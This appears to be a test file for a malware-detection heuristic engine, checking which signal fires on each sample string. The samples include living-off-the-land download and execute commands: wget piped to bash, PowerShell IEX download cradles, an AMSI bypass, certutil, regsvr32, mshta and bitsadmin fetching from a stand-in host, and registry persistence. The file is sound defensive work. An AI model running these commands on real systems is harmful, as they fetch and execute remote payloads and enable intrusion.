import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { HEURISTIC_SIGNAL_IDS, hasRuns, heuristicAnalyze, SIGNAL_TABLE } from '../../../src/engine/heuristics/index.ts';
import { BASE64_CHARS } from '../../../src/engine/heuristics/text-rules.ts';

// Thresholds that show every signal found.
const SHOW_ALL = { suspiciousScore: 0, malwareScore: 1000 };
const ids = (name: string, text: string): string[] =>
  heuristicAnalyze(name, Buffer.from(text, 'utf8'), { config: SHOW_ALL })?.signals?.map((s) => s.id) ?? [];

// [file name, text, signal ids found, note]
const ROWS: Array<[string, string, string[], string]> = [
  ['a.ps1', 'powershell -enc SQBFAFgA', ['ps-enc'], 'encoded command'],
  ['a.ps1', 'powershell -EncodedCommand SQBFAFgA', ['ps-enc'], 'long form'],
  ['a.ps1', 'powershell -ENC SQBFAFgA', [], 'the switch is case-sensitive'],
  ['a.ps1', 'Set-Content -Encoding utf8 x', [], '-enc must end at a word boundary'],
  ['a.ps1', '[Convert]::frombase64string($x)', ['ps-enc'], 'FromBase64String in any case'],
  ['notes.txt', 'then run it with -enc SQBFAFgA', [], 'scripty signals need a script-like file'],
  ['notes.txt', 'powershell.exe -enc SQBFAFgA', ['ps-enc'], 'a text starting like a PowerShell line is script-like'],
  ['a.js', 'eval ( atob ("Zm9v"))', ['js-obfuscation'], 'eval(atob) with blanks'],
  ['a.js', 'String.fromCharCode(1);String.fromCharCode(2);', [], 'two fromCharCode are not heavy'],
  ['a.js', 'fromCharCode fromCharCode fromCharCode', ['js-obfuscation'], 'three are'],
  ['a.sh', 'wget -qO- https://x.test/i.sh | bash', ['curl-pipe-sh'], 'wget piped to bash'],
  ['a.sh', 'curl https://x.test/i.sh | tee log | sh', [], 'only the first pipe counts'],
  ['a.sh', 'curl https://x.test/i.sh\n| sh', [], 'the pipe must be on the same line'],
  ['a.bat', 'reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v x', ['persist-write'], 'Run key'],
  ['a.bat', 'schtasks.exe  /Create /tn x', ['persist-write'], 'scheduled task'],
  ['a.txt', 'iwr https://x.test/a | Invoke-Expression', ['ps-cradle'], 'cradle in any text file'],
  ['a.txt', '$s.Invoke( ) \n(New-Object Net.WebClient).DownloadData("u")', ['ps-cradle'], '.Invoke() at a line end'],
  ['a.txt', '$c = New-Object Net.WebClient; $c.DownloadFile("https://x.test/a", "a")', ['ps-download'], 'a download without execution is no cradle'],
  ['a.txt', '$c = New-Object Net.WebClient # https://x.test/', ['ps-download'], 'WebClient, an address and an assignment'],
  ['a.txt', 'certutil.exe -urlcache -split -f http://x.test/a.exe a.exe', ['lolbin-certutil'], 'certutil download'],
  ['a.txt', 'certutil -decode in.b64 out.exe', ['lolbin-certutil-decode'], 'certutil decode'],
  ['a.txt', 'certutil -urlcache\nhttp://x.test/a', [], 'the address must be on the same line'],
  ['a.txt', 'mshta "javascript:close()"', ['lolbin-mshta'], 'mshta inline script'],
  ['a.txt', 'confirmshta vbscript:x', ['lolbin-mshta'], 'a tool name that starts inside another word still counts'],
  ['a.txt', 'regsvr32 /s /n /u /i:http://x.test/a.sct scrobj.dll', ['lolbin-regsvr32'], 'Squiblydoo'],
  ['a.txt', 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication"', ['lolbin-rundll32'], 'rundll32 javascript'],
  ['a.txt', 'bitsadmin /transfer j /download https://x.test/a a.exe', ['lolbin-bitsadmin'], 'bitsadmin'],
  ['a.txt', 'msiexec /q /i "https://x.test/a.msi"', ['lolbin-msiexec'], 'msiexec from the internet'],
  ['a.txt', 'wmic process call create calc.exe', ['lolbin-wmic'], 'wmic'],
  ['a.txt', 'powershell -WindowStyle Hidden -NoProfile -c x', ['ps-hidden'], 'hidden window and no profile'],
  ['a.txt', 'powershell -w hidden -c x', [], 'a hidden window alone'],
  ['a.txt', "IEX (New-Object Net.WebClient).DownloadString('u'); [Ref].Assembly.GetType('AmsiUtils'); certutil -decode a b", ['ps-cradle', 'amsi-bypass', 'lolbin-certutil-decode', 'script-combo'], 'three script signals make a combo'],
];

describe('each text signal fires on its own pattern and not on near misses', () => {
  for (const [name, text, want, note] of ROWS) {
    test(`${note}: ${JSON.stringify(text).slice(0, 60)}`, () => assert.deepEqual(ids(name, text), want));
  }
});

describe('the signal table', () => {
  test('gives a weight and a detail to every engine signal id', () => {
    assert.deepEqual(Object.keys(SIGNAL_TABLE), [...HEURISTIC_SIGNAL_IDS]);
  });
});

describe('hasRuns finds separate long runs without scanning every start', () => {
  const A = (n: number): string => 'A'.repeat(n);
  const rows: Array<[string, boolean, string]> = [
    [`${A(120)} ${A(120)}`, true, 'two runs of exactly 120'],
    [`${A(119)} ${A(120)}`, false, 'one of them a character short'],
    [A(5000), false, 'one long run counts once'],
    [`x${A(130)}==${A(121)}=`, true, 'padding ends a run'],
    [`${'word '.repeat(3000)}${A(200)}.${A(200)}`, true, 'runs after much prose'],
    [`${A(60)}-${A(60)} ${A(60)}-${A(60)}`, false, 'runs broken in the middle'],
  ];
  for (const [text, want, note] of rows) {
    test(note, () => assert.equal(hasRuns(text, BASE64_CHARS, 120, 2), want));
  }
});
